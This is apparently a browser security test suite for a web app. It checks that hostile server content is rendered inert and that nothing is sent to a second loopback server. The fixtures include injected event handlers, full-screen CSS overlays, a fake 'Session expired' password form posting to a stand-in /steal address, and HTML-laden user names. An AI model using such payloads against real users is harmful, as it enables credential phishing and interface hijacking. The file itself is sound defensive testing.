/**
 * What a hostile server sends stays inert in the built app, in headless Chromium against the
 * stand-in: an action dialog whose inputs and buttons carry handlers and styles, HTML messages
 * with a style block, a fixed layer and a password form, a user name written as HTML, a folder
 * icon that points at another address, and a script's coded refusal. A second loopback server
 * is the witness that nothing was fetched from or sent to anywhere else.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import type { ContentModel } from '../server/content/model.ts';
import { CONTENT_DOMAIN, contentPagesDataSet } from '../server/data/content-pages.ts';
import { StandIn, type DataSet } from '../server/standin.ts';
import type { ActionRecord } from '../src/library/records.ts';
import { STATIC_DIR, WAIT, alertMessage, closeAlert, fillEditor, openApp, requireBuild, setPassword, visiblePage } from './app-session.ts';
import { findChromium } from './browser.ts';
import { serveSuite } from './suite-server.ts';

const chromium = findChromium();
const RAN = 'window.__hostileRan = (window.__hostileRan || 0) + 1';

describe.skipIf(!chromium)('hostile server content in the browser', () => {
  const standIn = new StandIn({ staticDir: STATIC_DIR, quiet: true, dataSet: contentPagesDataSet() });
  beforeAll(requireBuild);
  const suite = serveSuite(standIn);

  // The other address: every request it gets is a fetch or a send that must not have happened.
  const elsewhere: string[] = [];
  let other: Server;
  let otherUrl = '';
  beforeAll(async () => {
    other = createServer((req, res) => {
      elsewhere.push(`${req.method} ${req.url}`);
      res.writeHead(200, { 'content-type': 'image/png' }).end();
    });
    await new Promise<void>((resolve) => other.listen(0, '127.0.0.1', resolve));
    otherUrl = `http://127.0.0.1:${(other.address() as AddressInfo).port}`;
  });
  afterAll(async () => {
    other.closeAllConnections();
    await new Promise((resolve) => other.close(resolve));
  });

  const contexts: BrowserContext[] = [];
  let problems: string[] = [];
  beforeEach(() => {
    elsewhere.length = 0;
    return async () => {
      standIn.faults.clear();
      await Promise.all(contexts.splice(0).map((c) => c.close()));
    };
  });

  const ran = (page: Page) => page.evaluate(() => (window as unknown as { __hostileRan?: number }).__hostileRan ?? 0);
  const alert = (page: Page) => page.locator('ion-alert').last();
  const button = (page: Page, title: string) => visiblePage(page).locator('.action-button').filter({ hasText: title }).first();

  /** A dialog whose every input and button tries a handler, a style and an address. */
  function hostileDialog(title: string): ActionRecord {
    const handlers = { onfocus: RAN, Onanimationstart: RAN, ONCLICK: RAN, onmouseover: RAN, oninput: RAN };
    return {
      title,
      icon: 'create',
      style: 'button',
      message: 'Leave a note',
      inputs: [
        {
          type: 'text',
          name: 'note',
          placeholder: 'Note',
          attributes: {
            ...handlers,
            Style: 'animation: mdi-spin 0.1s infinite; position: fixed; inset: 0; z-index: 99999; background: url(OTHER/input.png)',
            MaxLength: 5,
            inputmode: 'numeric',
            autocomplete: 'off',
            formaction: 'OTHER/steal',
          },
        },
      ],
      buttons: [
        { text: 'Cancel', role: 'cancel', htmlAttributes: { onclick: RAN } },
        {
          text: 'Send',
          role: 'confirm',
          appHandlerScript: 'appDemoEcho',
          htmlAttributes: { ...handlers, Style: 'position: fixed; inset: 0; background: url(OTHER/button.png)', 'aria-label': 'Send the note', formaction: 'OTHER/steal' },
        },
      ],
    } as ActionRecord;
  }

  /** HTML with a style block that hides the app, a layer over it and a form that asks for the password. */
  const hostileHtml = () =>
    `<style>ion-app { display: none !important; }</style>` +
    `<div class="cover" style="position: fixed; inset: 0; z-index: 99999; background: url(${otherUrl}/cover.png) #fff">Session expired</div>` +
    `<form action="${otherUrl}/steal" method="get">Password: <input type="password" name="pw"><button type="submit">Sign in</button></form>` +
    `<p class="plain">Plain <b>text</b></p>`;

  /** A value with the other server's address in place of "OTHER". */
  const withOther = <T>(value: T): T => JSON.parse(JSON.stringify(value).replaceAll('OTHER', otherUrl)) as T;

  function dataSet(change: (content: ContentModel) => void = () => undefined): DataSet {
    const set = contentPagesDataSet();
    const content = set.content as unknown as ContentModel;
    // A plain script action whose answer a test replaces with what a hostile server would send.
    content.domains[CONTENT_DOMAIN]!.actions!.push({ title: 'Ask the server', icon: 'help', style: 'button', callScript: 'appDemoEcho', callScriptParameters: { text: 'Fine.' } } as ActionRecord);
    change(content);
    return withOther(set);
  }

  const addActions = (...actions: ActionRecord[]) => (content: ContentModel) => content.domains[CONTENT_DOMAIN]!.actions!.push(...actions);

  /** The content data set's account, synced, on its home page. */
  async function openHome(set: DataSet): Promise<Page> {
    standIn.reset(set);
    const session = await openApp(suite.browser, suite.url, 'other');
    contexts.push(session.context);
    problems = session.problems;
    const { page } = session;
    await setPassword(page);
    if (await page.locator('#skipButton').isVisible()) await page.locator('#skipButton').click();
    await page.locator('#demoButton').click(WAIT);
    await expect.poll(() => page.url(), WAIT).toBe(`${suite.url}/home`);
    await visiblePage(page).locator('ion-card.tile').first().waitFor(WAIT);
    await visiblePage(page).locator('ion-toolbar ion-spinner').waitFor({ state: 'detached', ...WAIT });
    return page;
  }

  /** The next app script call answers these steps, as a server would. */
  const answerSteps = (steps: unknown[]) =>
    standIn.faults.add({ script: 'system_mobileScriptCall', times: 1, body: JSON.stringify({ responseOutput: { returnValue: steps } }) });

  /** Focus, hover, type and click every field and button of the open alert but the last button. */
  async function provoke(page: Page): Promise<void> {
    const input = alert(page).locator('input').first();
    await input.focus();
    await input.hover({ force: true });
    await input.click({ force: true });
    await input.pressSequentially('12');
    await alert(page).locator('button.alert-button').last().hover({ force: true });
    await page.waitForTimeout(300);
  }

  async function expectInertDialog(page: Page): Promise<void> {
    await alert(page).locator('input').first().waitFor({ state: 'attached', ...WAIT });
    await provoke(page);
    expect(await ran(page)).toBe(0);
    const input = alert(page).locator('input').first();
    const attributes = await input.evaluate((el) => Object.fromEntries(el.getAttributeNames().map((n) => [n, el.getAttribute(n)])));
    expect(Object.keys(attributes).filter((n) => /^on|^style$|formaction/.test(n))).toEqual([]);
    expect(attributes).toMatchObject({ maxlength: '5', inputmode: 'numeric', autocomplete: 'off', placeholder: 'Note' });
    const look = await input.evaluate((el) => ({ position: getComputedStyle(el).position, animation: getComputedStyle(el).animationName }));
    expect(look).toEqual({ position: 'static', animation: 'none' });
    const send = alert(page).getByRole('button', { name: 'Send the note' });
    const sendAttributes = await send.evaluate((el) => el.getAttributeNames());
    expect(sendAttributes.filter((n) => /^on|^style$|formaction/.test(n))).toEqual([]);
    expect(await send.evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed');
  }

  /** The dialog of that title shows inert; its cancel leaves nothing run, fetched or logged. */
  async function cancelInertDialog(page: Page, title: string): Promise<void> {
    await expect.poll(() => alert(page).locator('.alert-title').textContent(), WAIT).toBe(title);
    await expectInertDialog(page);
    await alert(page).getByRole('button', { name: 'Cancel' }).click();
    await page.waitForTimeout(300);
    expect(await ran(page)).toBe(0);
    expect(elsewhere).toEqual([]);
    expect(problems).toEqual([]);
  }

  it('an action dialog whose inputs and buttons carry handlers and styles runs nothing, restyles nothing and keeps the plain attributes; so does one a script answers', async () => {
    const page = await openHome(dataSet(addActions(hostileDialog('Hostile dialog'))));
    await button(page, 'Hostile dialog').click();
    await expectInertDialog(page);
    await alert(page).getByRole('button', { name: 'Send the note' }).click();
    // The handler script echoes an empty text, shown in an alert of its own.
    await page.locator('ion-alert').filter({ has: page.getByRole('button', { name: 'Ok' }) }).waitFor(WAIT);
    await closeAlert(page);
    expect(await ran(page)).toBe(0);

    // The same dialog as a step of a script's answer (the way a replayed offline action shows one).
    answerSteps([{ nextStep: 'showAction', action: withOther(hostileDialog('Asked by the script')) }]);
    await button(page, 'Ask the server').click();
    await cancelInertDialog(page, 'Asked by the script');
  });

  it("the dialog a replayed offline action's answer asks for runs nothing and restyles nothing", async () => {
    const queued = { title: 'Note later', icon: 'cloud-outline', style: 'button', offline: 'on', callScript: 'appDemoEcho', callScriptParameters: { text: 'Later.' } };
    const page = await openHome(dataSet(addActions(queued as ActionRecord)));
    await page.context().setOffline(true);
    await expect.poll(() => page.evaluate(() => navigator.onLine), WAIT).toBe(false);
    await button(page, 'Note later').click();
    // Queued without a word (the account asks for no confirmation); the next sync replays it.
    await page.waitForTimeout(1000);
    expect(await page.locator('ion-alert').count()).toBe(0);
    answerSteps([{ nextStep: 'showAction', action: withOther(hostileDialog('Asked at replay')) }]);
    await page.context().setOffline(false);
    await cancelInertDialog(page, 'Asked at replay');
  });

  it('an HTML message and a text step with a style block, a fixed layer and a password form hide, cover and send nothing', async () => {
    const page = await openHome(dataSet());
    const cover = async (root: ReturnType<Page['locator']>) => {
      await root.locator('b').first().waitFor(WAIT);
      return {
        appShown: await page.evaluate(() => getComputedStyle(document.querySelector('ion-app')!).display !== 'none'),
        styles: await root.locator('style, [style]').count(),
        forms: await root.locator('form, input, button:not(.alert-button)').count(),
        layer: await root.getByText('Session expired').evaluate((el) => getComputedStyle(el).position),
        plain: (await root.locator('b').first().textContent()) ?? '',
      };
    };

    answerSteps([{ nextStep: 'showHTMLMessage', html: hostileHtml(), action: { title: 'Notice' } }]);
    await button(page, 'Ask the server').click();
    const message = page.locator('html-dialog .html-message');
    expect(await cover(message)).toEqual({ appShown: true, styles: 0, forms: 0, layer: 'static', plain: 'text' });
    expect(await message.textContent()).toContain('Password: Sign in');
    await page.locator('html-dialog').getByRole('button', { name: 'Ok' }).click();
    await page.locator('html-dialog').waitFor({ state: 'detached', ...WAIT });

    answerSteps([{ nextStep: 'showText', text: hostileHtml(), action: { title: 'Notice' } }]);
    await button(page, 'Ask the server').click();
    expect(await cover(alertMessage(page))).toEqual({ appShown: true, styles: 0, forms: 0, layer: 'static', plain: 'text' });
    await closeAlert(page);

    await page.waitForTimeout(500);
    expect(elsewhere).toEqual([]);
    expect(page.url()).toBe(`${suite.url}/home`);
    expect(problems).toEqual([]);
  });

  it('a folder icon with an address and a fixed position fetches nothing and stays in its tile', async () => {
    const page = await openHome(
      dataSet((content) => {
        content.folders[0]!.icon = 'mdi:mdi-folder;position:fixed;top:0;left:0;z-index:99999;width:100vw;height:100vh;background:url(OTHER/icon.png);color:rgb(200, 0, 0)';
      }),
    );
    const icon = visiblePage(page).locator('ion-card.tile').filter({ hasText: 'Alpha' }).first().locator('vmr-icon span.mdi');
    await icon.waitFor(WAIT);
    const look = await icon.evaluate((el) => {
      const style = getComputedStyle(el);
      return { position: style.position, zIndex: style.zIndex, backgroundImage: style.backgroundImage, color: style.color };
    });
    expect(look).toEqual({ position: 'static', zIndex: 'auto', backgroundImage: 'none', color: 'rgb(200, 0, 0)' });
    await page.waitForTimeout(500);
    expect(elsewhere).toEqual([]);
    expect(problems).toEqual([]);
  });

  it("a script's coded refusal shows the server's text, escaped, with the code line instead of the raw marker", async () => {
    const page = await openHome(dataSet(addActions({ title: 'Archive all', icon: 'archive', style: 'button', callScript: 'appDemoRefuse' } as ActionRecord)));
    await button(page, 'Archive all').click();
    await expect.poll(() => alertMessage(page).textContent(), WAIT).toBe('This action is not permitted for your accountError code: 6403');
    expect(await alertMessage(page).locator('b').textContent()).toBe('6403');
    await closeAlert(page);

    standIn.faults.add({ script: 'system_mobileScriptCall', times: 1, body: JSON.stringify({ responseOutput: { error: '//KE/6404/<b onmouseover="x">No</b> access//' } }) });
    await button(page, 'Ask the server').click();
    await expect.poll(() => alertMessage(page).textContent(), WAIT).toBe('<b onmouseover="x">No</b> accessError code: 6404');
    expect(await alertMessage(page).locator('b').allTextContents()).toEqual(['6404']);
    await closeAlert(page);
    expect(problems).toEqual([]);
  });

  it('the password prompt shows a user name and principal written as HTML as text', async () => {
    standIn.reset(dataSet());
    const session = await openApp(suite.browser, suite.url, 'other');
    contexts.push(session.context);
    const { page } = session;
    await setPassword(page);
    await page.locator('#skipButton').click();
    await page.locator('#manualButton').click();
    await fillEditor(page, { url: suite.url, principal: '<i>demo</i>', username: '<b onmouseover="x">demo</b>' });
    const save = page.locator('ion-toggle[name="savePassword"]');
    if (await save.evaluate((el) => (el as HTMLElement & { checked: boolean }).checked)) await save.click();
    await page.locator('#saveButton').click();
    const prompt = alert(page);
    await expect.poll(() => prompt.locator('.alert-title').textContent(), WAIT).toBe('Password required');
    const message = prompt.locator('.alert-message');
    expect(await message.textContent()).toBe('Please enter the password for <b onmouseover="x">demo</b>@<i>demo</i>');
    expect(await message.locator('b, i').count()).toBe(0);
    await prompt.getByRole('button', { name: 'Cancel' }).click();
    await page.locator('ion-alert').waitFor({ state: 'detached', ...WAIT });
    expect(session.problems).toEqual([]);
  });
});
